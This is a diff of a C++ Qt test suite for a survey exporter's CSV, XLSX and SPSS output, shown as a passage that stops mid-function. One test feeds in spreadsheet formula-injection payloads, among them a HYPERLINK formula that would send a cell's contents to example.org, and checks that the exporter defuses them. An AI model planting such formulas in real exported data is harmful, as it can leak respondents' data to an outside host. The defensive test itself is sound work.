@@ -1,6 +1,7 @@
 #include "collect/Export.h"
 #include "collect/ExportCommand.h"
 #include "collect/SurveyInfo.h"
+#include "collect/Variables.h"
 #include "collect/WideTable.h"
 #include "platform/Cp1251.h"
 #include "setup/StartRules.h"
@@ -16,6 +17,11 @@
 #include <QJsonObject>
 #include <QProcess>
 #include <QtTest>
+
+#include <sched.h>
+#include <sys/mount.h>
+#include <sys/wait.h>
+#include <unistd.h>
 
 namespace {
 
@@ -87,20 +93,71 @@ QList<QStringList> parseCsv(const QString &text)
     return rows;
 }
 
-QStringList expectedHeaders(const collect::SurveyInfo &info)
+// The variables every table begins with.
+const QStringList HeaderNames{QStringLiteral("id"),    QStringLiteral("survey"), QStringLiteral("terr"),
+                              QStringLiteral("age"),   QStringLiteral("date"),   QStringLiteral("file"),
+                              QStringLiteral("source")};
+
+// The variable names of survey 34 as a researcher finds them in the questionnaire: a
+// statement a question, "Вопрос 1." to "Вопрос 44.", then the closing remarks.
+QStringList names34()
 {
-    QStringList h{QStringLiteral("Файл"),
-                  QStringLiteral("Где найден"),
-                  QStringLiteral("Дата"),
-                  QStringLiteral("Территория"),
-                  QStringLiteral("Название территории"),
-                  QStringLiteral("Возрастная группа"),
-                  QStringLiteral("Название возрастной группы")};
-    for (const collect::PageInfo &p : info.pages) {
-        for (const collect::RowInfo &r : p.rows)
-            h << QStringLiteral("p%1r%2").arg(p.page, 2, 10, QLatin1Char('0')).arg(r.row, 2, 10, QLatin1Char('0'));
-    }
-    return h;
+    QStringList out = HeaderNames;
+    for (int q = 1; q <= 44; ++q)
+        out << QStringLiteral("q%1").arg(q);
+    out << QStringLiteral("remarks");
+    return out;
+}
+
+// The variables of survey 16, page by page of its bank.
+const QStringList Names16 = [] {
+    QStringList out = HeaderNames;
+    const char *pages[] = {
+        "q1_1 q1_2 q1_3 q1_4 q1_5 q1_6 q1_7 q1_8 q1_other", // 1: ranking and its free text
+        "q2",
+        "q3",
+        "q4",
+        "q5",
+        "q6",
+        "q7",
+        "q8",
+        "q9a_1 q9a_2 q9a_3 q9a_4 q9a_5 q9a_other", // 9, 10: a pair
+        "q9b_1 q9b_2 q9b_3 q9b_4 q9b_5 q9b_other",
+        "q10",
+        "q11_1 q11_2 q11_3 q11_4 q11_5 q11_6 q11_other",
+        "q12",
+        "q13_1 q13_2 q13_3 q13_4 q13_5 q13_6 q13_other",
+        "q14",
+        "q15a_1 q15a_2 q15a_3 q15a_4 q15a_5 q15a_other",
+        "q15b_1 q15b_2 q15b_3 q15b_4 q15b_5 q15b_other",
+        "q16",
+        "q17a_1 q17a_2 q17a_3 q17a_4 q17a_5 q17a_6 q17a_other",
+        "q17b_1 q17b_2 q17b_3 q17b_4 q17b_5 q17b_6 q17b_other",
+        "q18",
+        "q19",
+        "q20",
+        "q21_1 q21_2 q21_3 q21_4 q21_5 q21_6 q21_7 q21_8 q21_other", // 24: exclusive first
+        "q22",
+        "q23_1 q23_2 q23_3 q23_4 q23_5 q23_6 q23_7 q23_8 q23_9",
+        "q24",
+        "q25_1 q25_2 q25_3 q25_4 q25_5 q25_6 q25_7 q25_8 q25_9 q25_10 q25_11 q25_12 q25_13", // 28: grid
+        "q26",
+        "q27",
+        "q28",
+        "q29 q29_why",
+        "q30 q30_other"};
+    for (const char *p : pages)
+        out += QString::fromLatin1(p).split(QLatin1Char(' '));
+    return out;
+}();
+
+QStringList tableNames(const collect::SurveyInfo &info)
+{
+    QStringList out;
+    const collect::VariableTable table(info);
+    for (const collect::Variable &v : table.variables())
+        out << v.name;
+    return out;
 }
 
 QString run(const QString &program, const QStringList &args, int *status = nullptr)
@@ -125,9 +182,14 @@ private slots:
     void wideRowsFollowTheBank();
     void csvBytes_data();
     void csvBytes();
+    void csvFormulasDefused_data();
+    void csvFormulasDefused();
     void xlsxReadsBack();
+    void xlsxEarlyDates_data();
+    void xlsxEarlyDates();
     void savReadsBack();
     void failuresNameTheFile();
+    void fullDiskSaysSo();
     void postgresGivesTheSameTables();
     void programCollectsAndExports();
     void commands_data();
@@ -179,25 +241,24 @@ void TestExport::initTestCase()
 
 void TestExport::wideRowsFollowTheBank()
 {
-    // The 1st grade's age group carries the kindergarten answer; a row's column follows
-    // the bank's page and row, whatever order the answers come in.
-    const collect::WideTable table(*collect::survey(22));
+    // The names are those of the questionnaire; the 1st grade's age group carries the
+    // kindergarten answer as its label; a value follows the bank's page and row.
+    QCOMPARE(tableNames(*collect::survey(34)), names34());
+    QCOMPARE(tableNames(*collect::survey(16)), Names16);
+    QCOMPARE(tableNames(*collect::survey(22)), names34());
+
+    const collect::VariableTable table(*collect::survey(22));
     const Stored &first = m_stored[22].front();
     std::vector<collect::Cell> cells;
-    table.fillRow(first.r, first.answers, cells);
-    QCOMPARE(cells.at(6).text, QStringLiteral("7 лет, посещал д/сад"));
-    QCOMPARE(cells.at(5).number, 3.0);
-    const int comment = table.columnOf(45, 1);
-    QVERIFY(comment > 0);
-    QCOMPARE(cells.at(std::size_t(comment)).type, collect::Cell::Text);
-    QCOMPARE(cells.at(std::size_t(comment)).text, QStringLiteral("Всё хорошо"));
-    QCOMPARE(table.columnOf(45, 2), -1);
-    QCOMPARE(table.columnOf(46, 1), -1);
-
-    QStringList headers;
-    for (const collect::Column &c : table.columns())
-        headers << c.header;
-    QCOMPARE(headers, expectedHeaders(*collect::survey(22)));
+    QCOMPARE(table.fillRow(first.r, first.answers, cells), 0);
+    const collect::Variable &age = table.variables().at(3);
+    QCOMPARE(cells.at(3).number, 3.0);
+    QCOMPARE(age.valueLabel(3), QStringLiteral("7 лет, посещал д/сад"));
+    QCOMPARE(cells.at(std::size_t(table.indexOf(QStringLiteral("q1")))).number, 1.0);
+    QCOMPARE(cells.at(std::size_t(table.indexOf(QStringLiteral("q2")))).type, collect::Cell::Empty);
+    const collect::Cell &remarks = cells.back();
+    QCOMPARE(remarks.type, collect::Cell::Text);
+    QCOMPARE(remarks.text, QStringLiteral("Всё хорошо"));
 }
 
 void TestExport::csvBytes_data()
@@ -256,33 +317,22 @@ void TestExport::csvBytes()
     const collect::ExportResult result = collect::exportCsv(*store, options);
     QVERIFY2(result.ok, qPrintable(result.error));
     const QString file = QDir(options.folder).filePath(QStringLiteral("34 Социальный опыт 11кл Родители.csv"));
-    QCOMPARE(result.files, QStringList{file});
+    const QString dictionary =
+        QDir(options.folder).filePath(QStringLiteral("34 Социальный опыт 11кл Родители (словарь).csv"));
+    QCOMPARE(result.files, (QStringList{file, dictionary}));
     QCOMPARE(!result.notes.isEmpty(), replaced);
 
-    // The expected text, field by field.
-    const collect::SurveyInfo &info = *collect::survey(34);
+    // The expected text, field by field: the store's first respondent, survey 34, territory
+    // 40, age group 23, «Скорее да, чем нет» on question 1, «Нет» on question 3.
     const QString shownSource = cp1251 ? cp1251::representable(path) : path;
-    QStringList row{name,
-                    source.arg(shownSource),
-                    QStringLiteral("05.03.2026"),
-                    QStringLiteral("40"),
-                    start::territoryName(40),
-                    QStringLiteral("23"),
-                    QStringLiteral("17 лет")};
-    for (const collect::PageInfo &p : info.pages) {
-        for (const collect::RowInfo &rw : p.rows) {
-            if (p.page == 1 && rw.row == 2)
-                row << QStringLiteral("1");
-            else if (p.page == 3 && rw.row == 5)
-                row << QStringLiteral("1");
-            else if (p.page == 45 && rw.row == 1)
-                row << comment;
-            else
-                row << QString();
-        }
-    }
+    QStringList row{QStringLiteral("1"),    QStringLiteral("34"),         QStringLiteral("40"),
+                    QStringLiteral("23"),   QStringLiteral("05.03.2026"), name,
+                    source.arg(shownSource)};
+    for (int q = 1; q <= 44; ++q)
+        row << (q == 1 ? QStringLiteral("2") : q == 3 ? QStringLiteral("5") : QString());
+    row << comment;
     const QString text =
-        expectedHeaders(info).join(delimiter) + QStringLiteral("\r\n") + row.join(delimiter) + QStringLiteral("\r\n");
+        names34().join(delimiter) + QStringLiteral("\r\n") + row.join(delimiter) + QStringLiteral("\r\n");
     const QByteArray expected = cp1251 ? cp1251::encode(text) : QByteArray("\xEF\xBB\xBF") + text.toUtf8();
 
     QFile f(file);
@@ -291,8 +341,66 @@ void TestExport::csvBytes()
     if (cp1251)
         QVERIFY(bytes.contains(QByteArray("a,b?")));
     QCOMPARE(bytes, expected);
-    // Nothing but the table is left in the folder.
-    QCOMPARE(QDir(options.folder).entryList(QDir::Files), QStringList{QFileInfo(file).fileName()});
+    // Nothing but the table and its dictionary is left in the folder.
+    QCOMPARE(QDir(options.folder).entryList(QDir::Files),
+             (QStringList{QFileInfo(dictionary).fileName(), QFileInfo(file).fileName()}));
+    // The dictionary is written as the table: encoding and delimiter.
+    QFile d(dictionary);
+    QVERIFY(d.open(QIODevice::ReadOnly));
+    const QByteArray dict = d.readAll();
+    const QString head = QStringLiteral("Переменная%1Номер вопроса%1Тема%1").arg(delimiter);
+    QVERIFY(dict.startsWith(cp1251 ? cp1251::encode(head) : QByteArray("\xEF\xBB\xBF") + head.toUtf8()));
+    const QString q3 = QStringList{QStringLiteral("q3"), QStringLiteral("3"), QStringLiteral("Учёба")}.join(delimiter);
+    QVERIFY(dict.contains(cp1251 ? cp1251::encode(q3) : q3.toUtf8()));
+}
+
+void TestExport::csvFormulasDefused_data()
+{
+    QTest::addColumn<QString>("comment"); // as the respondent typed it
+    QTest::addColumn<QString>("field");   // as a spreadsheet reads it from the CSV
+    QTest::newRow("equals") << QStringLiteral("=HYPERLINK(\"http://example.org/?\"&A2;\"нажмите\")")
+                            << QStringLiteral("'=HYPERLINK(\"http://example.org/?\"&A2;\"нажмите\")");
+    QTest::newRow("plus") << QStringLiteral("+1+1") << QStringLiteral("'+1+1");
+    QTest::newRow("minus") << QStringLiteral("-2+3") << QStringLiteral("'-2+3");
+    QTest::newRow("at") << QStringLiteral("@SUM(1)") << QStringLiteral("'@SUM(1)");
+    QTest::newRow("tab first") << QStringLiteral("\t=1+1") << QStringLiteral("'\t=1+1");
+    QTest::newRow("a sign inside") << QStringLiteral("1 = один") << QStringLiteral("1 = один");
+}
+
+// A free text that a spreadsheet would run as a formula is written as text.
+void TestExport::csvFormulasDefused()
+{
+    QFETCH(QString, comment);
+    QFETCH(QString, field);
+    QTemporaryDir dir;
+    QString error;
+    std::unique_ptr<collect::Store> store = exportfixture::openStore(dir.filePath(QStringLiteral("store")), &error);
+    QVERIFY2(store, qPrintable(error));
+    QVERIFY(QDir().mkpath(dir.filePath(QStringLiteral("files"))));
+    const Respondent r{34, 23, 40, QDate(2026, 3, 5), {QStringLiteral("1,2,1"), QStringLiteral("45,1,") + comment}};
+    QVERIFY2(exportfixture::add(*store, dir.filePath(QStringLiteral("files")), r, &error), qPrintable(error));
+    collect::ExportOptions options;
+    options.folder = dir.filePath(QStringLiteral("out"));
+    options.delimiter = QLatin1Char(',');
+    const collect::ExportResult result = collect::exportCsv(*store, options);
+    QVERIFY2(result.ok, qPrintable(result.error));
+    const QStringList tables = result.files.filter(QStringLiteral("Родители.csv"));
+    QCOMPARE(tables.size(), 1);
+    QFile f(tables.front());
+    QVERIFY(f.open(QIODevice::ReadOnly));
+    const QList<QStringList> rows = parseCsv(QString::fromUtf8(f.readAll().mid(3)));
+    QCOMPARE(rows.size(), 2);
+    // The free text's field, found by what it holds.
+    qsizetype column = -1;
+    for (qsizetype c = 0; c < rows[1].size(); ++c) {
+        if (rows[1].at(c).endsWith(comment))
+            column = c;
+    }
+    QVERIFY(column > 0);
+    QCOMPARE(rows[1].value(column), field);
+    // Numbers stay numbers.
+    QCOMPARE(rows[1].value(rows[0].indexOf(QStringLiteral("terr"))), QStringLiteral("40"));
+    QCOMPARE(rows[1].value(rows[0].indexOf(QStringLiteral("age"))), QStringLiteral("23"));
 }
 
 void TestExport::xlsxReadsBack()
@@ -350,7 +458,11 @@ void TestExport::xlsxReadsBack()
     QVERIFY(names.contains(QStringLiteral("34 Соц. опыт 11кл Родители")));
     QVERIFY(names.contains(QStringLiteral("14 Удовл. дошк.обр. Воспитатель")));
 
-    // Every survey sheet: header, frozen, filtered, every respondent's values.
+    // Every survey sheet: header, frozen, filtered, and the values of the CSV table of the
+    // same survey, numbers as numbers, the date a date.
+    collect::ExportOptions csvOptions;
+    csvOptions.folder = m_dir.filePath(QStringLiteral("xlsx-csv"));
+    QVERIFY(collect::exportCsv(*m_store, csvOptions).ok);
     i = 1;
     for (const auto &[code, respondents] : m_stored) {
         const collect::SurveyInfo &info = *collect::survey(code);
@@ -359,70 +471,91 @@ void TestExport::xlsxReadsBack()
         const xlsxreader::Sheet sheet = xlsxreader::readSheet(zip.value(member));
         QCOMPARE(sheet.paneYSplit, QStringLiteral("1"));
         QCOMPARE(sheet.paneState, QStringLiteral("frozen"));
-        const QStringList headers = expectedHeaders(info);
+        QFile csvFile(QDir(csvOptions.folder)
+                          .filePath(collect::safeFileName(collect::surveyTitle(info)) + QStringLiteral(".csv")));
+        QVERIFY(csvFile.open(QIODevice::ReadOnly));
+        const QList<QStringList> csv = parseCsv(QString::fromUtf8(csvFile.readAll().mid(3)));
+        const QStringList headers = csv.front();
+        QCOMPARE(headers.mid(0, 7), HeaderNames);
         QCOMPARE(
             sheet.autoFilter,
             QStringLiteral("A1:%1%2").arg(xlsxreader::columnLetters(int(headers.size()))).arg(respondents.size() + 1));
         for (int c = 1; c <= int(headers.size()); ++c)
             QCOMPARE(sheet.cells.value({1, c}).value, headers.at(c - 1));
         QCOMPARE(sheet.lastRow, int(respondents.size()) + 1);
+        QCOMPARE(csv.size(), qsizetype(respondents.size()) + 1);
 
-        int row = 2;
-        for (const Stored &s : respondents) {
+        for (int row = 2; row <= sheet.lastRow; ++row) {
+            const Stored &s = respondents[std::size_t(row - 2)];
             auto cell = [&](int col) { return sheet.cells.value({row, col}); };
-            QCOMPARE(cell(1).value, s.r.fileName);
-            QCOMPARE(cell(2).value, s.r.source);
             // The date is a number shown by a date format.
-            QCOMPARE(cell(3).type, QString());
-            QVERIFY(!cell(3).style.isEmpty());
-            QCOMPARE(cell(3).value.toLongLong(), QDate(1899, 12, 30).daysTo(s.r.startDate));
-            QCOMPARE(cell(4).type, QString());
-            QCOMPARE(cell(4).value.toInt(), s.r.territory);
-            QCOMPARE(cell(5).value, start::territoryName(s.r.territory));
-            QCOMPARE(cell(6).type, QString());
-            QCOMPARE(cell(6).value.toInt(), s.r.ageCode);
-            QCOMPARE(cell(7).value, collect::ageLabel(info, s.r.ageCode));
-            int present = 0;
-            for (const results::Answer &a : s.answers) {
-                const int col = int(headers.indexOf(collect::answerColumnName(a.page, a.row))) + 1;
-                QVERIFY(col > 7);
-                const xlsxreader::Cell got = cell(col);
+            QCOMPARE(cell(5).type, QString());
+            QVERIFY(!cell(5).style.isEmpty());
+            QCOMPARE(cell(5).value.toLongLong(), QDate(1899, 12, 30).daysTo(s.r.startDate));
+            QCOMPARE(cell(3).value.toInt(), s.r.territory);
+            QCOMPARE(cell(6).value, s.r.fileName);
+            for (int c = 1; c <= int(headers.size()); ++c) {
+                if (c == 5)
+                    continue;
+                const QString want = csv.at(row - 1).at(c - 1);
                 bool number = false;
-                a.value.toInt(&number);
-                QCOMPARE(got.type, number ? QString() : QStringLiteral("inlineStr"));
-                QCOMPARE(got.value, a.value);
-                ++present;
+                want.toLongLong(&number);
+                QCOMPARE(cell(c).value, want);
+                QCOMPARE(cell(c).type, number || want.isEmpty() ? QString() : QStringLiteral("inlineStr"));
             }
-            int cellsInRow = 0;
-            for (int col = 8; col <= int(headers.size()); ++col)
-                cellsInRow += sheet.cells.contains({row, col});
-            QCOMPARE(cellsInRow, present);
-            ++row;
         }
-        if (code == 22)
-            QCOMPARE(sheet.cells.value({2, 7}).value, QStringLiteral("7 лет, посещал д/сад"));
     }
+}
 
-    // The questions sheet explains a column with its page, question, row and list.
-    const xlsxreader::Sheet questions = xlsxreader::readSheet(zip.value(members.front()));
-    QCOMPARE(questions.paneState, QStringLiteral("frozen"));
-    const QString sheet16 = names.at(6);
-    QVERIFY(sheet16.startsWith(QLatin1String("16 ")));
-    bool found = false;
-    for (int row = 2; row <= questions.lastRow && !found; ++row) {
-        if (questions.cells.value({row, 1}).value != sheet16
-            || questions.cells.value({row, 2}).value != QLatin1String("p28r01"))
-            continue;
-        found = true;
-        const collect::PageInfo &page = collect::survey(16)->pages.at(27);
-        QCOMPARE(questions.cells.value({row, 3}).value, QStringLiteral("28"));
-        QCOMPARE(questions.cells.value({row, 4}).value, QStringLiteral("25"));
-        QCOMPARE(questions.cells.value({row, 5}).value, page.text);
-        QCOMPARE(questions.cells.value({row, 7}).value, page.rows.front().text);
-        QVERIFY2(questions.cells.value({row, 9}).value.startsWith(QStringLiteral("1 = очень важно; 2 = важно; ")),
-                 qPrintable(questions.cells.value({row, 9}).value));
+void TestExport::xlsxEarlyDates_data()
+{
+    QTest::addColumn<QDate>("date");
+    QTest::addColumn<bool>("asNumber");
+    QTest::newRow("1 March 1900") << QDate(1900, 3, 1) << true;
+    QTest::newRow("28 February 1900") << QDate(1900, 2, 28) << false;
+    QTest::newRow("1 January 1900") << QDate(1900, 1, 1) << false;
+    QTest::newRow("1850") << QDate(1850, 6, 15) << false;
+}
+
+// Dates that Excel's count of days cannot hold right are written as text, never a wrong day.
+void TestExport::xlsxEarlyDates()
+{
+    QFETCH(QDate, date);
+    QFETCH(bool, asNumber);
+    QTemporaryDir dir;
+    QString error;
+    std::unique_ptr<collect::Store> store = exportfixture::openStore(dir.filePath(QStringLiteral("store")), &error);
+    QVERIFY2(store, qPrintable(error));
+    QVERIFY(QDir().mkpath(dir.filePath(QStringLiteral("files"))));
+    const Respondent r{34, 23, 40, date, {QStringLiteral("1,2,1")}};
+    QVERIFY2(exportfixture::add(*store, dir.filePath(QStringLiteral("files")), r, &error), qPrintable(error));
+    collect::ExportOptions options;
+    options.folder = dir.filePath(QStringLiteral("out"));
+    const collect::ExportResult result = collect::exportXlsx(*store, options);
+    QVERIFY2(result.ok, qPrintable(result.error));
+    const QMap<QString, QByteArray> zip = xlsxreader::unzip(result.files.value(0), &error);
+    QVERIFY2(error.isEmpty(), qPrintable(error));
+    QByteArray xml;
+    for (auto it = zip.cbegin(); it != zip.cend(); ++it) {
+        if (it.key().startsWith(QLatin1String("xl/worksheets/")) && it.value().contains("autoFilter"))
+            xml = it.value();
     }
-    QVERIFY(found);
+    QVERIFY(!xml.isEmpty());
+    const xlsxreader::Sheet sheet = xlsxreader::readSheet(xml);
+    int dateColumn = 0;
+    for (int c = 1; c <= 20 && dateColumn == 0; ++c) {
+        if (sheet.cells.value({1, c}).value == QLatin1String("date"))
+            dateColumn = c;
+    }
+    QVERIFY(dateColumn > 0);
+    const xlsxreader::Cell cell = sheet.cells.value({2, dateColumn});
+    if (asNumber) {
+        QCOMPARE(cell.type, QString());
+        QCOMPARE(cell.value.toLongLong(), QDate(1899, 12, 30).daysTo(date));
+    } else {
+        QCOMPARE(cell.type, QStringLiteral("inlineStr"));
+        QCOMPARE(cell.value, date.toString(QStringLiteral("dd.MM.yyyy")));
+    }
 }
 
 void TestExport::savReadsBack()
@@ -433,85 +566,59 @@ void TestExport::savReadsBack()
     options.folder = m_dir.filePath(QStringLiteral("sav"));
     const collect::ExportResult result = collect::exportSav(*m_store, options);
     QVERIFY2(result.ok, qPrintable(result.error));
-    QCOMPARE(result.files.size(), 24);
+    QCOMPARE(result.files.size(), 48); // a .sav and its .sps per survey
     QVERIFY(
         result.files.contains(QDir(options.folder).filePath(QStringLiteral("34 Социальный опыт 11кл Родители.sav"))));
+    // The long comment is kept whole: nothing to say.
+    QVERIFY2(result.notes.isEmpty(), qPrintable(result.notes.join(QLatin1Char('\n'))));
 
-    QVERIFY2(result.notes.size() == 1, qPrintable(result.notes.join(QLatin1Char('\n'))));
-    QVERIFY2(result.notes.front().contains(QStringLiteral("35 Социальный опыт 11кл Педагог.sav")),
-             qPrintable(result.notes.front()));
+    collect::ExportOptions csvOptions;
+    csvOptions.folder = m_dir.filePath(QStringLiteral("sav-csv"));
+    QVERIFY(collect::exportCsv(*m_store, csvOptions).ok);
     for (const int code : {16, 22, 34, 35}) {
         const collect::SurveyInfo &info = *collect::survey(code);
-        const QString file =
-            QDir(options.folder).filePath(collect::safeFileName(collect::surveyTitle(info)) + QStringLiteral(".sav"));
+        const QString title = collect::safeFileName(collect::surveyTitle(info));
+        const QString file = QDir(options.folder).filePath(title + QStringLiteral(".sav"));
         const std::vector<Stored> &respondents = m_stored[code];
 
         const QString meta = run(QStringLiteral("readstat"), {file});
         QVERIFY2(meta.contains(QStringLiteral("Text encoding: UTF-8")), qPrintable(meta));
         QVERIFY2(meta.contains(QStringLiteral("Rows: %1").arg(respondents.size())), qPrintable(meta));
 
-        // Values.
+        // Values: those of the CSV table, the date in SPSS's seconds.
+        QFile csvFile(QDir(csvOptions.folder).filePath(title + QStringLiteral(".csv")));
+        QVERIFY(csvFile.open(QIODevice::ReadOnly));
+        const QList<QStringList> csv = parseCsv(QString::fromUtf8(csvFile.readAll().mid(3)));
         const QList<QStringList> rows = parseCsv(run(QStringLiteral("readstat"), {file, QStringLiteral("-")}));
         QCOMPARE(rows.size(), qsizetype(respondents.size()) + 1);
         const QStringList names = rows.front();
-        QCOMPARE(names.mid(0, 5), (QStringList{QStringLiteral("file"), QStringLiteral("source"), QStringLiteral("date"),
-                                               QStringLiteral("terr"), QStringLiteral("age")}));
-        QCOMPARE(names.mid(5), expectedHeaders(info).mid(7));
-        for (std::size_t n = 0; n < respondents.size(); ++n) {
-            const Stored &s = respondents[n];
-            const QStringList &row = rows.at(qsizetype(n) + 1);
-            QCOMPARE(row.at(0), s.r.fileName);
-            QCOMPARE(row.at(1), s.r.source);
-            QCOMPARE(row.at(2).toDouble(), double(QDate(1582, 10, 14).daysTo(s.r.startDate)) * 86400.0);
-            QCOMPARE(row.at(3).toDouble(), double(s.r.territory));
-            QCOMPARE(row.at(4).toDouble(), double(s.r.ageCode));
-            QStringList expected(names.size() - 5);
-            for (const results::Answer &a : s.answers)
-                expected[names.indexOf(collect::answerColumnName(a.page, a.row)) - 5] = a.value;
-            for (qsizetype c = 5; c < names.size(); ++c) {
-                const QString &want = expected.at(c - 5);
+        QCOMPARE(names, csv.front());
+        for (qsizetype n = 1; n < rows.size(); ++n) {
+            const QStringList &row = rows.at(n);
+            for (qsizetype c = 0; c < names.size(); ++c) {
+                const QString &want = csv.at(n).at(c);
+                if (names.at(c) == QLatin1String("date")) {
+                    QCOMPARE(row.at(c).toDouble(),
+                             double(QDate(1582, 10, 14).daysTo(QDate::fromString(want, u"dd.MM.yyyy"))) * 86400.0);
+                    continue;
+                }
                 bool number = false;
-                const int v = want.toInt(&number);
+                const qint64 v = want.toLongLong(&number);
                 if (number)
                     QCOMPARE(row.at(c).toDouble(), double(v));
-                else if (want.toUtf8().size() > 255) {
-                    // The longest run of whole letters within 255 bytes (SPSS drops trailing spaces).
-                    QString cut;
-                    for (const QChar ch : want) {
-                        if ((cut + ch).toUtf8().size() > 255)
-                            break;
-                        cut += ch;
-                    }
-                    while (cut.endsWith(QLatin1Char(' ')))
-                        cut.chop(1);
-                    QCOMPARE(row.at(c), cut);
-                } else
-                    QVERIFY2(row.at(c) == want, qPrintable(QStringLiteral("%1: %2 of %3 characters: %4")
-                                                               .arg(names.at(c))
-                                                               .arg(row.at(c).size())
-                                                               .arg(want.size())
-                                                               .arg(row.at(c).right(80))));
+                else // SPSS drops the trailing spaces of a text
+                    QVERIFY2(row.at(c) == QString(want).remove(QRegularExpression(QStringLiteral(" +$"))),
+                             qPrintable(QStringLiteral("%1: %2 of %3 characters: %4")
+                                            .arg(names.at(c))
+                                            .arg(row.at(c).size())
+                                            .arg(want.size())
+                                            .arg(row.at(c).right(80))));
             }
         }
 
         // Labels, from readstat's metadata extractor.
         const QString json = m_dir.filePath(QStringLiteral("meta%1.json").arg(code));
-        const QString chatter = run(QStringLiteral("extract_metadata"), {file, json});
-        // One label set per distinct list, shared by its rows; besides them the territories,
-        // the age groups and the tick. extract_metadata names the set it reads for each
-        // labelled variable.
-        QSet<QStringList> lists;
-        for (const collect::PageInfo &p : info.pages) {
-            for (const collect::RowInfo &r : p.rows) {
-                if (r.kind == results::RowShape::List)
-                    lists.insert(p.scaleItems);
-            }
-        }
-        QSet<QString> sets;
-        const QRegularExpression setLine(QStringLiteral("extracting value labels for (\\S+)"));
-        for (auto m = setLine.globalMatch(chatter); m.hasNext();)
-            sets.insert(m.next().captured(1));
-        QCOMPARE(sets.size(), qsizetype(lists.size()) + 3);
+        run(QStringLiteral("extract_metadata"), {file, json});
         QFile jf(json);
         QVERIFY2(jf.open(QIODevice::ReadOnly), qPrintable(json));
         const QJsonArray vars =
@@ -536,32 +643,21 @@ void TestExport::savReadsBack()
             QCOMPARE(age.value(3), QStringLiteral("7 лет, посещал д/сад"));
         QCOMPARE(byName.value(QStringLiteral("date")).value(QLatin1String("format")).toString(),
                  QStringLiteral("DATE"));
-
-        for (const collect::PageInfo &p : info.pages) {
-            for (const collect::RowInfo &r : p.rows) {
-                const QString name = collect::answerColumnName(p.page, r.row);
-                const QString label = byName.value(name).value(QLatin1String("label")).toString();
-                const QByteArray bytes = label.toUtf8();
-                QVERIFY2(!label.isEmpty() && bytes.size() <= 255, qPrintable(name));
-                QVERIFY2(!label.contains(QChar(0xFFFD)), qPrintable(label));
-                QVERIFY2(label.startsWith(p.label.isEmpty() ? QStringLiteral("Стр. %1. ").arg(p.page)
-                                                            : p.label + QStringLiteral(". ")),
-                         qPrintable(label));
-                if (!r.text.isEmpty() && r.text.toUtf8().size() < 120)
-                    QVERIFY2(label.endsWith(QStringLiteral(" — ") + r.text), qPrintable(label));
-                if (p.text.toUtf8().size() + r.text.toUtf8().size() < 200)
-                    QVERIFY2(label.contains(p.text), qPrintable(label));
-                const QMap<int, QString> values = categories(name);
-                if (r.kind == results::RowShape::Tick) {
-                    QCOMPARE(values, (QMap<int, QString>{{1, QStringLiteral("отмечено")}}));
-                } else if (r.kind == results::RowShape::List) {
-                    QCOMPARE(values.size(), p.scaleItems.size());
-                    for (qsizetype k = 0; k < p.scaleItems.size(); ++k)
-                        QCOMPARE(values.value(int(k + 1)), p.scaleItems.at(k));
-                } else {
-                    QCOMPARE(byName.value(name).value(QLatin1String("type")).toString(), QStringLiteral("STRING"));
-                }
-            }
+        const QString label = byName.value(QStringLiteral("q2")).value(QLatin1String("label")).toString();
+        QVERIFY2(label.startsWith(QStringLiteral("2. ")), qPrintable(label));
+        if (code >= 19) {
+            QCOMPARE(categories(QStringLiteral("q1")).value(5), QStringLiteral("Нет"));
+            QCOMPARE(byName.value(QStringLiteral("remarks")).value(QLatin1String("type")).toString(),
+                     QStringLiteral("STRING"));
+        } else {
+            QCOMPARE(categories(QStringLiteral("q9a_1")),
+                     (QMap<int, QString>{{0, QStringLiteral("не отмечено")}, {1, QStringLiteral("отмечено")}}));
+            QCOMPARE(categories(QStringLiteral("q25_13")).value(6), QStringLiteral("затрудняюсь ответить"));
+        }
+        // Every label within SPSS's 255 bytes, never cut inside a letter.
+        for (const QJsonValue &v : vars) {
+            const QString l = v.toObject().value(QLatin1String("label")).toString();
+            QVERIFY2(!l.isEmpty() && l.toUtf8().size() <= 255 && !l.contains(QChar(0xFFFD)), qPrintable(l));
         }
     }
 }
@@ -580,7 +676,14 @@ void TestExport::failuresNameTheFile()
         const collect::ExportResult result = exporter(*m_store, options);
         QVERIFY(!result.ok);
         QVERIFY2(result.error.contains(QDir::toNativeSeparators(blocker)), qPrintable(result.error));
+        // The reason, not only that it failed.
+        QVERIFY2(result.error.contains(QStringLiteral("на этом месте файл, а не папка")), qPrintable(result.error));
     }
+    // A folder under that file: the system's reason too.
+    options.folder = blocker + QStringLiteral("/out");
+    const collect::ExportResult under = collect::exportCsv(*m_store, options);
+    QVERIFY(!under.ok);
+    QVERIFY2(under.error.contains(QStringLiteral("на этом месте файл, а не папка")), qPrintable(under.error));
     // A survey code that has no survey.
     options.folder = m_dir.filePath(QStringLiteral("none"));
     options.selection.surveys = {15};
@@ -588,6 +691,63 @@ void TestExport::failuresNameTheFile()
     QVERIFY(!result.ok);
     QVERIFY2(result.error.contains(QLatin1String("15")), qPrintable(result.error));
     QVERIFY(!QFileInfo::exists(options.folder));
+}
+
+// A disk with no room left for the output folder: the message gives that reason. The disk is a
+// tmpfs without a free inode, mounted in a mount namespace of a child process of the test's
+// own (with a user namespace where the test is not root).
+void TestExport::fullDiskSaysSo()
+{
+    QTemporaryDir dir;
+    const QByteArray m = QFile::encodeName(dir.path());
+    int pipeFds[2];
+    QCOMPARE(::pipe(pipeFds), 0);
+    const uid_t uid = ::geteuid();
+    const gid_t gid = ::getegid();
+    const pid_t pid = ::fork();
+    if (pid == 0) {
+        ::close(pipeFds[0]);
+        auto say = [&](const QString &text) {
+            const QByteArray b = text.toUtf8();
+            if (::write(pipeFds[1], b.constData(), size_t(b.size())) < 0) { }
+        };
+        auto mapId = [](const char *file, const QByteArray &line) {
+            QFile f(QString::fromLatin1(file));
+            return f.open(QIODevice::WriteOnly) && f.write(line) == line.size();
+        };
+        if (::unshare(uid == 0 ? CLONE_NEWNS : CLONE_NEWUSER | CLONE_NEWNS) != 0) {
+            say(QStringLiteral("skip: no mount namespace here"));
+            ::_exit(77);
+        }
+        if (uid != 0) {
+            mapId("/proc/self/setgroups", "deny");
+            mapId("/proc/self/uid_map", "0 " + QByteArray::number(uid) + " 1");
+            mapId("/proc/self/gid_map", "0 " + QByteArray::number(gid) + " 1");
+        }
+        if (::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0
+            || ::mount("vespra-test", m.constData(), "tmpfs", 0, "size=64k,nr_inodes=1") != 0) {
+            say(QStringLiteral("skip: no tmpfs can be mounted here"));
+            ::_exit(77);
+        }
+        collect::ExportOptions options;
